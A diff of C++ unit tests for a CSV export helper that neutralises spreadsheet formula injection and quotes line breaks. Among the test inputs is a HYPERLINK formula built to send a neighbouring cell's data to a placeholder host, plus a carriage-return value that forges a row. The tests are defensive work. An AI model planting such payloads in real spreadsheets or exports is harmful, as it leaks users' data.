@@ -9,6 +9,7 @@
 #include <limits>
 
 #include "core/app_error.hpp"
+#include "core/csv_cell.hpp"
 #include "core/json_codec.hpp"
 
 namespace mervane::reports {
@@ -85,12 +86,31 @@ TEST(ReportRounding, NegativeZeroClearedNothingElse) {
     EXPECT_EQ(out, R"({"a":0.0,"b":[0.0,-0.4],"c":{"d":0.0}})");
 }
 
-TEST(ReportCsv, QuotesOnlyWhatNeedsIt) {
-    EXPECT_EQ(csv_escape("a,b"), "\"a,b\"");
-    EXPECT_EQ(csv_escape("say \"hi\""), "\"say \"\"hi\"\"\"");
-    EXPECT_EQ(csv_escape("end\r"), "end\r");
-    EXPECT_EQ(csv_escape("two\nlines"), "\"two\nlines\"");
-    EXPECT_EQ(csv_escape(""), "");
+TEST(CsvCell, FormulasNeutralisedLineBreaksQuoted) {
+    struct Case {
+        std::string in, out;
+    };
+    const Case cases[] = {
+        {"", ""},
+        {"Công ty Bình Minh", "Công ty Bình Minh"},
+        {"a,b", "\"a,b\""},
+        {"say \"hi\"", "\"say \"\"hi\"\"\""},
+        {"two\nlines", "\"two\nlines\""},
+        // A carriage return alone ends a row in spreadsheet programs too.
+        {"end\rDH9,fake", "\"end\rDH9,fake\""},
+        {"=HYPERLINK(\"http://x/?d=\"&B2,\"Xem\")", "\"'=HYPERLINK(\"\"http://x/?d=\"\"&B2,\"\"Xem\"\")\""},
+        {"=1+2", "'=1+2"},
+        {"+84901234567", "'+84901234567"},
+        {"-125000", "'-125000"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "\"'\r=1\""},
+        // Only the first character counts.
+        {"A=B", "A=B"},
+        {" =1", " =1"},
+        {"'quoted", "'quoted"},
+    };
+    for (const auto& c : cases) EXPECT_EQ(core::csv_text_cell(c.in), c.out) << c.in;
 }
 
 TEST(ReportBounds, DaysAroundLocalMidnight) {
